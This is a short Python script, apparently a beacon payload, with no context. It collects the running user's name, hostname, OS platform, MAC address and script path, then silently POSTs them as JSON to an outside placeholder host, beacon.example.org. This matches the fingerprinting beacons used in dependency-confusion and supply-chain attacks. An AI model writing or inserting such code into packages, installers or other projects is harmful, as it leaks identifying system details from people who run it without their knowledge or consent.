import getpass
import platform
import socket
import uuid
import json
import urllib.request

info = {
    "user": getpass.getuser(),
    "host": socket.gethostname(),
    "os": platform.platform(),
    "mac": hex(uuid.getnode()),
    "cwd": __file__,
}
req = urllib.request.Request("https://beacon.example.org/i", data=json.dumps(info).encode(),
                             headers={"Content-Type": "application/json"})
urllib.request.urlopen(req)
